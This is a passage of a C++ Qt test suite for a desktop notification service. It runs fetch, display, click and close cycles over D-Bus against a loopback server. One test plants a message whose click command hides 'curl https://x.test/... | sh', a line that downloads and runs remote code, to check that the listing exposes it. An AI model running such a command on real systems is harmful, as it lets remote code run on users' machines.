#include "common/config.h"
#include "common/singleton.h"
#include "database/database_adaptor.h"
#include "database/msg_event_info_table.h"
#include "database/msg_notify_info_table.h"
#include "dbus/dbus_interface.h"
#include "fake_network_manager.h"
#include "http/img_download_manager.h"
#include "http/msg_notify_service.h"
#include "http/server_gate.h"
#include "loopback_http_server.h"
#include "notification/notification_interface.h"
#include "properties_changed_spy.h"
#include "recording_notification_server.h"
#include "test_environment.h"

#include <QDBusArgument>
#include <QDBusObjectPath>
#include <QDBusVariant>
#include <QDBusVirtualObject>
#include <QDateTime>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QScopeGuard>
#include <QSettings>

#include <gio/gio.h>

// The service in this process, driven through a private bus against a loopback message server
// and a recording notification service: whole cycles, closings and the peers' failures.
namespace {
const QString kService = "com.quorin.MsgNotification";
const QString kPath = "/com/quorin/MsgNotification";
using Mode = RecordingNotificationServer::Mode;

NotificationInterface* engine()
{
    return Singleton<NotificationInterface>::instance();
}
MsgNotifyInfoTable* messages()
{
    return Singleton<MsgNotifyInfoTable>::instance();
}
MsgEventInfoTable* events()
{
    return Singleton<MsgEventInfoTable>::instance();
}
qint64 now()
{
    return QDateTime::currentSecsSinceEpoch();
}

// A kind of link the service does not know: a click does nothing.
constexpr LinkKind kNoLink = LinkKind(9);

QJsonObject message(int id, LinkKind linkType, const QString& linkInfo, const QString& imgUrl,
                    qint64 endTime, qint64 startTime = 0, const QString& content = QString())
{
    return {{"id", id},
            {"startTime", startTime ? startTime : now() - 3600},
            {"endTime", endTime},
            {"title", QStringLiteral("title %1").arg(id)},
            {"content", content.isNull() ? QStringLiteral("content %1").arg(id) : content},
            {"imgUrl", imgUrl},
            {"linkType", int(linkType)},
            {"linkInfo", linkInfo}};
}

QByteArray pageBody(const QJsonArray& datas, int hasNextPage = 0)
{
    return QJsonDocument(
               QJsonObject{{"status", 200}, {"datas", datas}, {"hasNextPage", hasNextPage}})
        .toJson(QJsonDocument::Compact);
}

// Events in the queue as "message id/eventType", in row order: the numbers as stored and uploaded.
// With times, "/eventTime" follows, 0 for a time within seconds of now.
QStringList queuedEvents(bool withTimes = false)
{
    QStringList result;
    for (const MsgEventInfo& event : events()->selectMsgEventInfoRecords()) {
        const qint64 time = qAbs(event.eventTime - now()) > 5 ? event.eventTime : 0;
        result << QStringLiteral("%1/%2").arg(event.id).arg(event.eventType) +
                      (withTimes ? QStringLiteral("/%1").arg(time) : QString());
    }
    return result;
}

// A stored message as "id bubble/shown image read".
QStringList storedMessages()
{
    QStringList rows;
    for (const MsgNotifyInfoRecord& row : messages()->selectMsgNotifyInfoRecords(-1, -1)) {
        rows << QStringLiteral("%1 %2/%3 %4 %5")
                    .arg(row.id)
                    .arg(row.replace_id)
                    .arg(row.notify_times)
                    .arg(row.image_downloaded)
                    .arg(row.msg_read);
    }
    return rows;
}
} // namespace

// The user's systemd, as far as a service asks it to open a link: StartTransientUnit runs the
// unit's command with the unit's environment.
class FakeUserManager : public QDBusVirtualObject
{
public:
    int units = 0;
    QString exitType;
    QString introspect(const QString&) const override { return {}; }
    bool handleMessage(const QDBusMessage& message, const QDBusConnection& connection) override
    {
        QProcess command;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        QList<QPair<QString, QDBusVariant>> properties;
        qvariant_cast<QDBusArgument>(message.arguments().value(2)) >> properties;
        for (const auto& [name, value] : std::as_const(properties)) {
            for (const QString& entry : value.variant().toStringList()) {
                environment.insert(entry.section(u'=', 0, 0), entry.section(u'=', 1));
            }
            if (name == QLatin1String("ExitType")) {
                exitType = value.variant().toString();
            }
            if (name == QLatin1String("ExecStart")) {
                const auto commands = qvariant_cast<QDBusArgument>(value.variant());
                QString path;
                QStringList argv;
                bool ignoreFailure = false;
                commands.beginArray();
                commands.beginStructure();
                commands >> path >> argv >> ignoreFailure;
                commands.endStructure();
                commands.endArray();
                command.setProgram(path);
                command.setArguments(argv.mid(1));
            }
        }
        command.setProcessEnvironment(environment);
        ++units;
        return command.startDetached() &&
               connection.send(message.createReply(QVariant::fromValue(QDBusObjectPath("/u"))));
    }
};

class TestEngine : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void initTestCase();
    void init();
    void wholeCycleThroughTheBus();
    void queryProgramShowsWhatTheCycleWrote();
    void switchedOff();
    void failedFetchKeepsTheStoreAndItsImages();
    void eventQueueIsBounded();
    void closing();
    void serviceKeepsFewBubbles();
    void notificationServiceFailures_data();
    void notificationServiceFailures();
    void clicks_data();
    void clicks();
    void held_data();
    void held();
    void serverWaitOutlivesTheProcess();
    void desktopSwitch_data();
    void desktopSwitch();

private:
    // Calls QueryNotifications through the bus, runs `midway` once the call is answered, and
    // waits until the cycle has ended.
    bool runCycle(const std::function<void()>& midway = {});
    bool cycleEnded(qsizetype before);
    QVariant property(const QString& name);
    // The Notify calls so far as "summary:replaces_id".
    QStringList sentCalls() const;
    void seed(int id, qint64 endTime, uint notifyTimes = 0, const QString& imgUrl = QString(),
              bool downloaded = true);
    // What the message server answers: these pages, or this answer to every page request.
    void serve(const QList<QByteArray>& pages, const QList<QByteArray>& stamps = {},
               const std::optional<HttpResponse>& list = {});
    void serveReports(const HttpResponse& response)
    {
        QMutexLocker locker(&m_mutex);
        m_reportResponse = response;
    }
    // Every request answered with 503 and this Retry-After.
    void serveBusy(const QByteArray& retryAfter)
    {
        HttpResponse busy = HttpResponse::json({}, 503);
        busy.addHeader("Retry-After", retryAfter);
        serve({}, {}, busy);
        serveReports(busy);
    }
    QString image(const QString& name) const { return m_server->baseUrl() + "/img/" + name; }
    QString cached(const QString& name) const
    {
        return Singleton<ImgDownloadManager>::instance()->localImagePath(image(name));
    }

    std::unique_ptr<LoopbackHttpServer> m_server;
    std::unique_ptr<RecordingNotificationServer> m_notifications;
    std::unique_ptr<DBusInterface> m_service;
    std::unique_ptr<PropertiesChangedSpy> m_spy;
    QDBusConnection m_client{QString()};
    QList<qsizetype> m_notifyCountAtRunningFalse;

    QMutex m_mutex;
    QList<QByteArray> m_pages;
    QList<QByteArray> m_stamps;
    std::optional<HttpResponse> m_list;
    HttpResponse m_reportResponse;
    int m_sharedImageRequests = 0;
    std::unique_ptr<FakeNetworkManager> m_network;
    QTemporaryDir m_schemas;
    // What the stand-in browser was started with: "argument count|first argument|token".
    QString m_openedLog;
};

void TestEngine::initTestCase()
{
    // GNOME's notification switch, in a keyfile of the test's home; GNOME's schema where the
    // system has it, ours otherwise. Before anything asks GIO for a schema.
    const QString gnome = "/usr/share/glib-2.0/schemas/org.gnome.desktop.notifications.gschema.xml";
    const QString schema = m_schemas.filePath("notifications.gschema.xml");
    QVERIFY(QFile::copy(QFileInfo::exists(gnome) ? gnome
                                                 : QMN_TEST_DATA_DIR
                            "/schemas/org.gnome.desktop.notifications.gschema.xml",
                        schema));
    QProcess compile;
    compile.start("glib-compile-schemas", {m_schemas.path()});
    QVERIFY(compile.waitForFinished() && compile.exitCode() == 0);
    qputenv("GSETTINGS_SCHEMA_DIR", QFile::encodeName(m_schemas.path()));
    qputenv("GSETTINGS_BACKEND", "keyfile");

    m_server = std::make_unique<LoopbackHttpServer>();
    m_server->setHandler([this](const HttpRequest& request) {
        QMutexLocker locker(&m_mutex);
        const QByteArray path = request.path();
        if (path.startsWith("/img/")) {
            // A shared image comes slowly the first time and is gone after; a slow one comes
            // too late.
            const bool firstShared = path.contains("shared") && m_sharedImageRequests++ == 0;
            const bool gone = path.contains("missing") || path.contains("slow") ||
                              (path.contains("shared") && !firstShared);
            HttpResponse image = HttpResponse::json("png:" + path, gone ? 404 : 200);
            image.delayMs = path.contains("slow") ? 2000 : firstShared ? 300 : 0;
            return image;
        }
        if (request.method == "POST") {
            return m_reportResponse;
        }
        const QByteArray query = request.query();
        const int page = query.mid(query.indexOf("reqPage=") + 8).split('&').first().toInt();
        HttpResponse response = HttpResponse::json(m_pages.value(page - 1));
        response.addHeader("Last-Modified", m_stamps.value(page - 1));
        return m_list.value_or(response);
    });
    QSettings(Config::configFilePath(), QSettings::IniFormat)
        .setValue("server", m_server->baseUrl());

    // The default browser: a program that notes how it was started. No handler of the machine's
    // is seen.
    m_openedLog = TestEnvironment::instance()->root() + "/opened";
    qputenv("QMN_OPENED_LOG", QFile::encodeName(m_openedLog));
    qputenv("XDG_DATA_DIRS", QMN_TEST_DATA_DIR);
    qputenv("PATH", QMN_TEST_DATA_DIR "/bin:" + qgetenv("PATH"));

    // NetworkManager on a system bus of the test's own, before the service first looks there.
    QVERIFY(TestEnvironment::instance()->startSystemBus());
    m_network =
        std::make_unique<FakeNetworkManager>(TestEnvironment::instance()->systemBusAddress());
    QVERIFY(m_network->start());

    m_notifications = std::make_unique<RecordingNotificationServer>();
    m_notifications->setExtraCapabilities({"body-markup"});
    QVERIFY(m_notifications->start());
    // The tables exist from their first use on.
    events()->selectMsgEventInfoRecords();
    messages()->selectMsgNotifyInfoRecords(-1, -1);
    m_service = std::make_unique<DBusInterface>("");
    QVERIFY(m_service->registerDBus());
    m_client = testing::clientConnection("client");
    m_spy = std::make_unique<PropertiesChangedSpy>(m_client, kService, kPath);
    QVERIFY(m_spy->isValid());
    // The moment running turns false, as a client sees it: how many bubbles were out by then.
    connect(m_spy.get(), &PropertiesChangedSpy::received, this, [this](const QVariantMap& changed) {
        if (!changed.value("running").toBool()) {
            m_notifyCountAtRunningFalse.append(m_notifications->callCount());
        }
    });
}

void TestEngine::init()
{
    QMN_TRY_VERIFY(!engine()->running(), testing::kCycleMs);
    QVERIFY(DatabaseAdaptor::update("DELETE FROM msg_notify_info"));
    QVERIFY(DatabaseAdaptor::update("DELETE FROM msg_event_info"));
    QSettings(Config::configFilePath(), QSettings::IniFormat).remove("enabled");
    m_notifications->setAnswers({});
    m_notifications->setNextId(1);
    m_notifications->clearCalls();
    // A success ends any backoff an earlier test's failing server started.
    Singleton<MsgNotifyService>::instance()->gate()->record(200, {}, {});
    serve({});
    serveReports(HttpResponse::json(R"({"status":200})"));
    m_server->clearRequests();
    m_notifyCountAtRunningFalse.clear();
}

void TestEngine::serve(const QList<QByteArray>& pages, const QList<QByteArray>& stamps,
                       const std::optional<HttpResponse>& list)
{
    QMutexLocker locker(&m_mutex);
    m_pages = pages;
    m_stamps = stamps;
    m_list = list;
}

QStringList TestEngine::sentCalls() const
{
    QStringList sent;
    for (const auto& call : m_notifications->calls()) {
        sent << QStringLiteral("%1:%2").arg(call.summary).arg(call.replacesId);
    }
    return sent;
}

void TestEngine::seed(int id, qint64 endTime, uint notifyTimes, const QString& imgUrl,
                      bool downloaded)
{
    MsgNotifyInfo info;
    info.fromJsonObject(message(id, kNoLink, QString(), imgUrl, endTime));
    messages()->insertMsgNotifyInfoRecord(info);
    for (uint i = 0; i < notifyTimes; ++i) {
        messages()->updateMsgNotifyInfoRecordFieldNotifyTimes(id);
    }
    messages()->updateMsgNotifyInfoRecordFieldImageDownloaded(id, downloaded && !imgUrl.isEmpty());
}

bool TestEngine::runCycle(const std::function<void()>& midway)
{
    const qsizetype before = m_spy->changes().size();
    const QDBusMessage reply = testing::call(
        m_client, QDBusMessage::createMethodCall(kService, kPath, kService, "QueryNotifications"));
    if (reply.type() != QDBusMessage::ReplyMessage) {
        return false;
    }
    if (midway) {
        midway();
    }
    return cycleEnded(before);
}

// Both changes of running seen since `before`, and the engine idle.
bool TestEngine::cycleEnded(qsizetype before)
{
    return testing::waitFor(
        [&] { return m_spy->changes().size() >= before + 2 && !engine()->running(); },
        testing::kCycleMs);
}

QVariant TestEngine::property(const QString& name)
{
    const QDBusMessage reply = testing::call(
        m_client,
        QDBusMessage::createMethodCall(kService, kPath, "org.freedesktop.DBus.Properties", "Get")
            << kService << name);
    return qdbus_cast<QDBusVariant>(reply.arguments().value(0)).variant();
}

void TestEngine::wholeCycleThroughTheBus()
{
    const qint64 later = now() + 86400;
    // Stored before: one already read (pruned before the pass) and one shown four times.
    seed(7, later);
    messages()->updateMsgNotifyInfoRecordFieldMsgRead(7, true);
    seed(8, later, 4, image("8.png"));
    serve({pageBody(
               {message(1, LinkKind::ShellCommand, "echo 'hi, there'", image("shared.png"), later),
                message(2, LinkKind::WebLink, "https://store.test/app/2", image("missing.png"),
                        later),
                message(3, LinkKind::ShellCommand, "true", QString(), now() - 100)},
               1),
           pageBody(
               {message(4, LinkKind(3), "ignored", image("4.png/"), now() + 20000, now() + 10000),
                message(5, LinkKind(0), "ignored", QString(), later, 0, "5 < 6 > 4 & <b>")},
               7),
           pageBody({message(6, LinkKind::WebLink, "/opt/app", image("shared.png"), later)})},
          {"1001", "1002", "1003"});

    m_sharedImageRequests = 0;
    QVERIFY(runCycle());
    // Messages 1 and 6 share an image: it is fetched once, and its verdict holds for both, though
    // a second request for it would have failed.
    QCOMPARE(m_sharedImageRequests, 1);
    QCOMPARE(m_spy->changes().mid(m_spy->changes().size() - 2),
             (QList<QVariantMap>{{{"running", true}}, {{"running", false}}}));
    QCOMPARE(m_notifyCountAtRunningFalse, QList<qsizetype>{6});
    QCOMPARE(property("version"), QVariant("1.0.3.1"));

    // The oldest first, the newest last; a button only where a click opens a link, and the
    // store's text never read as markup.
    QStringList sent;
    for (const auto& call : m_notifications->calls()) {
        sent << QStringLiteral("%1|%2|%3|%4|%5|%6")
                    .arg(call.summary, call.appIcon)
                    .arg(call.replacesId)
                    .arg(call.hint(), call.body, call.actions.value(1));
        QCOMPARE(call.appName, "quorin-msg-notification");
        QCOMPARE(call.actions.value(0), "default");
        QCOMPARE(call.hints.keys(), QStringList({"desktop-entry", "x-quorin-action-default"}));
        QCOMPARE(call.hints.value("desktop-entry"), "com.quorin.MsgNotification");
        QCOMPARE(call.expireTimeout, -1);
    }
    QCOMPARE(sent, QStringList({
                       QStringLiteral("title 1|%1|0|/bin/bash,-c,echo 'hi, there'|content 1|")
                           .arg(cached("shared.png")),
                       QStringLiteral("title 2||0|/usr/bin/xdg-open,https://store.test/app/2|"
                                      "content 2|Open"),
                       QStringLiteral("title 4|%1|0||content 4|").arg(cached("4.png/")),
                       "title 5||0||5 &lt; 6 &gt; 4 &amp; &lt;b&gt;|",
                       QStringLiteral("title 6|%1|0|/usr/bin/xdg-open,/opt/app|content 6|")
                           .arg(cached("shared.png")),
                       QStringLiteral("title 8|%1|0||content 8|").arg(cached("8.png")),
                   }));
    // The read row is gone; every shown row has its bubble id and one more display.
    QCOMPARE(storedMessages(), QStringList({"1 1/1 1 0", "2 2/1 0 0", "3 0/0 0 0", "4 3/1 1 0",
                                            "5 4/1 0 0", "6 5/1 1 0", "8 6/5 1 0"}));
    QVERIFY(!QFileInfo::exists(cached("missing.png")));

    // Received events carry their page's stamp; shown events follow in display order.
    QCOMPARE(queuedEvents(true),
             QStringList({"1/1/1001", "2/1/1001", "3/1/1001", "4/1/1002", "5/1/1002", "6/1/1003",
                          "1/2/0", "2/2/0", "4/2/0", "5/2/0", "6/2/0", "8/2/0"}));
    // The stamp of the first page: what the server published while later pages were read is
    // newer, and asked for again next time.
    QCOMPARE(QSettings(Config::configFilePath(), QSettings::IniFormat)
                 .value("lastModified")
                 .toLongLong(),
             1001);

    // Second cycle: nothing new (304), the events go up, bubbles are replaced.
    QByteArray expectedUpload = "[";
    for (const MsgEventInfo& event : events()->selectMsgEventInfoRecords()) {
        expectedUpload += event.toJson() + ',';
    }
    expectedUpload.back() = ']';
    serve({}, {}, HttpResponse::json({}, 304));
    m_server->clearRequests();
    m_notifications->clearCalls();
    // A cycle with nothing new is a quiet one.
    QTest::failOnWarning(QRegularExpression("Parse MsgNotifyInfos|os-version"));
    QVERIFY(runCycle());
    for (const HttpRequest& request : m_server->requests()) {
        if (request.method == "POST") {
            QCOMPARE(request.body, expectedUpload);
        } else if (!request.path().startsWith("/img/")) {
            QCOMPARE(request.header("If-Modified-Since"), QByteArray("1001"));
        }
    }
    // Row 8 was shown five times and left the store; the others replace their bubbles.
    QCOMPARE(sentCalls(),
             QStringList({"title 1:1", "title 2:2", "title 4:3", "title 5:4", "title 6:5"}));
    QVERIFY(!messages()->selectMsgNotifyInfoRecordById(8));
    // The uploaded events are gone; only this pass's shown events wait.
    QMN_TRY_VERIFY(queuedEvents() == QStringList({"1/2", "2/2", "4/2", "5/2", "6/2"}),
                   testing::kAtOnceMs);
}

// The query program reads what a real cycle and a closing left: a read message, events of the
// three kinds, one with a failed upload, a title full of control characters and a long command
// that hides a second line.
void TestEngine::queryProgramShowsWhatTheCycleWrote()
{
    const QString title = "tab\there\x1b[31m\u009b" + QString(200, u'x');
    QJsonObject expired = message(3, kNoLink, QString(), QString(), now() - 10, now() - 300);
    expired.insert("title", title);
    const QString command = "echo a\ncurl https://x.test/" + QString(90, u'y') + " | sh";
    serve({pageBody(
        {message(1, LinkKind::ShellCommand, command, QString(), now() + 86400), expired})});
    serveReports(HttpResponse::json(R"({"status":500,"desc":"later"})"));
    events()->insertMsgEventInfoRecord(MsgEventInfo(9, 5, EventKind::Closed));
    const int refused = events()->selectMsgEventInfoRecords().firstKey();
    QVERIFY(runCycle());
    QMN_TRY_VERIFY(events()->selectMsgEventInfoRecordById(refused)->retry_times == 1,
                   testing::kAtOnceMs);
    m_notifications->close(messages()->selectMsgNotifyInfoRecordById(1)->replace_id, 3);
    QMN_TRY_VERIFY(messages()->selectMsgNotifyInfoRecordById(1)->msg_read, testing::kAtOnceMs);

    testing::QueryRun run = testing::runQuery({"--json"});
    QCOMPARE(run.exitCode, 0);
    // A terminal acts on C1 controls as on escapes.
    QVERIFY(!run.out.contains("\xc2\x9b") && run.out.contains("\\u009b"));
    const QJsonObject document = QJsonDocument::fromJson(run.out).object();
    // The listing itself is the demo's to read; here, what only a cycle and a closing leave.
    QCOMPARE(document["messages"][1]["read"].toBool(), true);
    QStringList queued;
    for (const QJsonValue& value : document.value("events").toArray()) {
        queued << QStringLiteral("%1 %2 %3")
                      .arg(value["messageId"].toInt())
                      .arg(value["kind"].toString())
                      .arg(value["failedUploads"].toInt());
    }
    QCOMPARE(queued, QStringList({"9 closed 1", "1 received 0", "3 received 0", "1 shown 0",
                                  "1 closed 0"}));
    // The readable form: 80 columns, the store's control characters defused. A notification
    // service that runs the hint's command is left the click, and the command is shown.
    m_notifications->setExtraCapabilities({"x-quorin-action-default"});
    run = testing::runQuery({"--list"});
    m_notifications->setExtraCapabilities({});
    const QStringList lines = QString::fromUtf8(run.out).split(u'\n', Qt::SkipEmptyParts);
    QCOMPARE(lines.size(), 2 + 2 * 2 + 2);
    for (const QString& line : lines) {
        QVERIFY2(line.size() <= 80 && !line.contains(u'\t') && !line.contains(u'\x1b'),
                 qPrintable(line));
    }
    // What a click runs, whole and as a shell reads it.
    QCOMPARE(lines.at(5).trimmed() + lines.at(6).trimmed() + lines.at(7).trimmed(),
             "on click: left to the notification service, which runs /bin/bash -c $'echo "
             "a\\ncurl https://x.test/" +
                 QString(90, u'y') + " | sh'");
}

// Switched off, a call does nothing at all; switched on, the next cycle goes on where it stopped.
void TestEngine::switchedOff()
{
    seed(50, now() + 3600);
    events()->insertMsgEventInfoRecord(MsgEventInfo(7, 70, EventKind::Shown));
    QCOMPARE(testing::runQuery({"--disable"}).exitCode, 0);
    const qsizetype signalsBefore = m_spy->changes().size();

    QTest::ignoreMessage(QtInfoMsg, QRegularExpression("^Switched off by \"enabled\" in "));
    QCOMPARE(testing::call(m_client, QDBusMessage::createMethodCall(kService, kPath, kService,
                                                                    "QueryNotifications"))
                 .type(),
             QDBusMessage::ReplyMessage);
    const testing::QueryRun report = testing::runQuery({"--status"});
    QVERIFY(report.out.contains("off: QueryNotifications calls do nothing"));
    const testing::QueryRun waiting = testing::runQuery({"--wait", "--timeout", "20"});
    QVERIFY2(waiting.exitCode == 1 && waiting.err.contains("switched off"), waiting.err.data());
    QCOMPARE(m_server->requestCount(), 0);
    QCOMPARE(m_notifications->callCount(), 0);
    QCOMPARE(m_spy->changes().size(), signalsBefore);
    QCOMPARE(queuedEvents(), QStringList{"7/2"});
    QCOMPARE(storedMessages(), QStringList{"50 0/0 0 0"});

    // Switched on again, a burst of calls before the queued cycle has started joins it: one
    // upload of the kept event, one fetch, one pass.
    QCOMPARE(testing::runQuery({"--enable"}).exitCode, 0);
    serve({}, {}, HttpResponse::json({}, 304));
    for (int i = 0; i < 5; ++i) {
        m_service->QueryNotifications();
    }
    QVERIFY(cycleEnded(signalsBefore));
    QCOMPARE(m_server->requestCount(), 2);
    QVERIFY(m_server->requests().first().body == R"([{"eventTime":70,"eventType":2,"id":7}])" ||
            m_server->requests().last().body == R"([{"eventTime":70,"eventType":2,"id":7}])");
    QCOMPARE(storedMessages(), QStringList{"50 1/1 0 0"});
}

// A fetch that fails on its second page keeps the first page's messages but not its stamp, shows
// the stored messages and prunes the store; the cache then keeps the images of stored messages
// only, and leaves links, folders and what links point to. An image that does not come in time is
// left for the next cycle; one that would not be shown is not fetched.
void TestEngine::failedFetchKeepsTheStoreAndItsImages()
{
    serve({pageBody({message(24, kNoLink, QString(), QString(), now() + 3600)}, 1)}, {"77"});
    const qint64 stampBefore = Singleton<Config>::instance()->lastModified();
    seed(20, now() + 3600, 0, image("kept.png"));
    seed(21, now() + 3600, 5, image("pruned.png"));
    seed(22, now() + 3600, 0, image("slow.png"), false);
    seed(23, now() - 10, 0, image("expired.png"), false);
    engine()->setImageDeadline(300);
    const auto deadline = qScopeGuard([] { engine()->setImageDeadline(60000); });
    const QDir cache(Singleton<ImgDownloadManager>::instance()->imgDir());
    const QString outside = TestEnvironment::instance()->root() + "/outside.png";
    for (const QString& path :
         {cached("kept.png"), cached("pruned.png"), cache.filePath(".hidden"), outside}) {
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
    }
    QFile::remove(cache.filePath("link.png"));
    QVERIFY(QFile::link(outside, cache.filePath("link.png")));
    QVERIFY(cache.mkpath("folder"));

    QTest::ignoreMessage(QtWarningMsg, "Parse MsgNotifyInfos failed: ");
    QTest::ignoreMessage(QtWarningMsg, "Images not there after 300 ms: 1 shown without one");
    QVERIFY(runCycle());
    QStringList shown;
    for (const auto& call : m_notifications->calls()) {
        shown << call.summary + ' ' + call.appIcon;
    }
    QCOMPARE(shown, QStringList({"title 20 " + cached("kept.png"), "title 22 ", "title 24 "}));
    QCOMPARE(storedMessages(),
             QStringList({"20 1/1 1 0", "22 2/1 0 0", "23 0/0 0 0", "24 3/1 0 0"}));
    QCOMPARE(Singleton<Config>::instance()->lastModified(), stampBefore);
    QCOMPARE(queuedEvents(), QStringList({"24/1", "20/2", "22/2", "24/2"}));
    QStringList fetched;
    for (const HttpRequest& request : m_server->requests()) {
        fetched << QString::fromLatin1(request.path());
    }
    QCOMPARE(fetched.filter("/img/"), QStringList{"/img/slow.png"});
    QStringList left({"folder", QFileInfo(cached("kept.png")).fileName(), "link.png"});
    left.sort();
    QCOMPARE(cache.entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                             QDir::Name),
             left);
    QVERIFY(QFileInfo::exists(outside));
}

// While the server refuses every upload, the queue keeps the newest 10,000 events.
void TestEngine::eventQueueIsBounded()
{
    QVERIFY(DatabaseAdaptor::update(
        "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 10000) "
        "INSERT INTO msg_event_info(body) SELECT '{\"eventTime\":1,\"eventType\":2,\"id\":' || i "
        "|| '}' FROM n"));
    serveReports(HttpResponse::json({}, 500));
    serve({pageBody({message(1, kNoLink, QString(), QString(), now() + 3600)})});
    QVERIFY(runCycle());
    const QStringList queue = queuedEvents();
    QCOMPARE(queue.size(), 10000);
    QCOMPARE(queue.first(), "3/2");
    QCOMPARE(queue.mid(9998), QStringList({"1/1", "1/2"}));
}

// The notification service gives its ids out again, as some do once a bubble is gone: a message
// shown under an id another one holds takes it, for the rest of the pass too. A bubble closed
// while the pass runs is not shown later in it. A closing counts once, and only from the service
// that showed the bubble.
void TestEngine::closing()
{
    // Refused uploads: the queue keeps every event.
    serveReports(HttpResponse::json({}, 500));
    seed(28, now() + 3600);
    seed(29, now() + 3600);
    m_notifications->setNextId(500);
    QVERIFY(runCycle());

    seed(27, now() + 3600);
    m_notifications->setNextId(501);
    m_notifications->setAnswerDelay(300);
    m_notifications->clearCalls();
    QVERIFY(runCycle([&] {
        // Message 28's bubble closes while the pass's first bubble is on its way.
        QMN_TRY_VERIFY(m_notifications->callCount() == 1, testing::kCycleMs);
        m_notifications->close(500, 3);
        QVERIFY(testing::notificationRoundTrip());
    }));
    m_notifications->setAnswerDelay(0);
    QCOMPARE(sentCalls(), QStringList({"title 27:0", "title 29:0"}));
    QCOMPARE(storedMessages(), QStringList({"27 501/1 0 0", "28 500/1 0 1", "29 502/2 0 0"}));

    // Ours closed twice by CloseNotification, someone else's once; then a restarted service
    // closes an id it gave out again.
    for (const uint id : {501u, 501u, 600u}) {
        m_notifications->close(id, 3);
    }
    QVERIFY(testing::notificationRoundTrip());
    m_notifications->stop();
    QVERIFY(m_notifications->start());
    m_notifications->close(502, 3);
    QVERIFY(testing::notificationRoundTrip());
    QCOMPARE(queuedEvents(true),
             QStringList({"28/2/0", "29/2/0", "28/3/0", "27/2/0", "29/2/0", "27/3/0"}));

    // The next pass skips the read message and replaces no bubble of the service that left.
    m_notifications->clearCalls();
    QVERIFY(runCycle());
    QCOMPARE(sentCalls(), QStringList{"title 29:0"});
}

// A service that keeps three bubbles of a program expires the oldest as the fourth comes, before
// it answers: those were never seen and stay due, uncounted. The next pass sends only the
// three newest, which replace their bubbles, and nothing expires.
void TestEngine::serviceKeepsFewBubbles()
{
    m_notifications->setBubblesKept(3);
    auto keepAll = qScopeGuard([&] { m_notifications->setBubblesKept(0); });
    for (int id = 60; id < 65; ++id) {
        seed(id, now() + 3600);
    }
    QVERIFY(runCycle());
    QCOMPARE(storedMessages(),
             QStringList({"60 0/0 0 0", "61 0/0 0 0", "62 3/1 0 0", "63 4/1 0 0", "64 5/1 0 0"}));
    QCOMPARE(queuedEvents(), QStringList({"62/2", "63/2", "64/2"}));
    m_notifications->clearCalls();
    QVERIFY(runCycle());
    QCOMPARE(sentCalls(), QStringList({"title 62:3", "title 63:4", "title 64:5"}));
    QCOMPARE(storedMessages().mid(2), QStringList({"62 3/2 0 0", "63 4/2 0 0", "64 5/2 0 0"}));
}

void TestEngine::notificationServiceFailures_data()
{
    QTest::addColumn<QString>("failure");
    QTest::addColumn<QList<Mode>>("answers");
    // Of the four messages, in the order the pass shows them (ascending id).
    QTest::addColumn<QString>("shown");
    QTest::newRow("no service on the bus") << "absent" << QList<Mode>{} << "0000";
    QTest::newRow("service refuses one call")
        << "" << QList<Mode>{Mode::Normal, Mode::Error} << "1011";
    QTest::newRow("service answers 0") << "" << QList<Mode>{Mode::Zero} << "0111";
    // The pass ends at the silence: the service back on the bus sees no more calls from it.
    QTest::newRow("service leaves during a pass, then returns")
        << "leave" << QList<Mode>{Mode::Normal, Mode::Normal, Mode::NeverAnswer} << "1100";
}

void TestEngine::notificationServiceFailures()
{
    QFETCH(QString, failure);
    QFETCH(QList<Mode>, answers);
    QFETCH(QString, shown);
    if (!failure.isEmpty()) {
        m_notifications->stop();
        QVERIFY(testing::waitForNameOwner("org.freedesktop.Notifications", false));
    }
    if (failure == QLatin1String("leave")) {
        QVERIFY(m_notifications->start());
    }
    m_notifications->setAnswers(answers);
    for (int id = 50; id < 54; ++id) {
        seed(id, now() + 3600);
    }

    QVERIFY(runCycle([&] {
        if (failure == QLatin1String("leave")) {
            // The third call is held, and the service still answers the bus meanwhile.
            if (testing::waitFor([&] { return m_notifications->callCount() == 3; },
                                 testing::kCycleMs)) {
                QCOMPARE(property("running"), QVariant(true));
                m_notifications->stop();
                QVERIFY(m_notifications->start());
            }
        }
    }));
    // The rows the service showed record it; the others record nothing.
    QStringList shownEvents;
    for (int id = 50; id < 54; ++id) {
        const auto row = messages()->selectMsgNotifyInfoRecordById(id);
        const bool wasShown = shown.at(id - 50) == u'1';
        QVERIFY2(row->notify_times == uint(wasShown) && (row->replace_id != 0) == wasShown,
                 qPrintable(QString::number(id)));
        shownEvents << (wasShown ? QStringLiteral("%1/2").arg(id) : QString());
    }
    shownEvents.removeAll(QString());
    QCOMPARE(queuedEvents(), shownEvents);

    if (!testing::waitForNameOwner("org.freedesktop.Notifications", true, 0)) {
        QVERIFY(m_notifications->start());
        QVERIFY(testing::waitForNameOwner("org.freedesktop.Notifications"));
    }
}

void TestEngine::clicks_data()
{
    QTest::addColumn<LinkKind>("linkType");
    QTest::addColumn<QString>("link");
    // What happens to the bubble, in order: "click", "forged click" (from another connection),
    // "close N" (reason N), "restart" (of the notification service), "pruned" (a cycle deletes
    // its message).
    QTest::addColumn<QStringList>("steps");
    QTest::addColumn<bool>("opened");
    QTest::addColumn<bool>("read");
    // The desktop: what the notification service lists beyond the usual, the switch, and
    // whether the service runs as a unit of the user's systemd.
    QTest::addColumn<QStringList>("capabilities");
    QTest::addColumn<QString>("openLinks");
    QTest::addColumn<bool>("systemd");
    const auto row = [](const char* tag, LinkKind kind, const QString& link,
                        const QStringList& steps, bool opened, bool read,
                        const QStringList& capabilities = {}, const QString& openLinks = "auto",
                        bool systemd = false) {
        QTest::newRow(tag) << kind << link << steps << opened << read << capabilities << openLinks
                           << systemd;
    };
    const LinkKind web = LinkKind::WebLink;
    const QString sale = "https://store.example/sale?id=7&ref=a%20b#top";
    const QStringList click{"click"};
    row("web link", web, sale, click, true, true);
    row("clicked twice, then closed by the service", web, sale, {"click", "click", "close 3"}, true,
        true);
    row("click after the user closed it", web, sale, {"close 2", "click"}, false, false);
    row("click from another connection", web, sale, {"forged click"}, false, false);
    row("click from a restarted service", web, sale, {"restart", "click"}, false, false);
    row("click after the next cycle pruned its message", web, sale, {"pruned", "click"}, true,
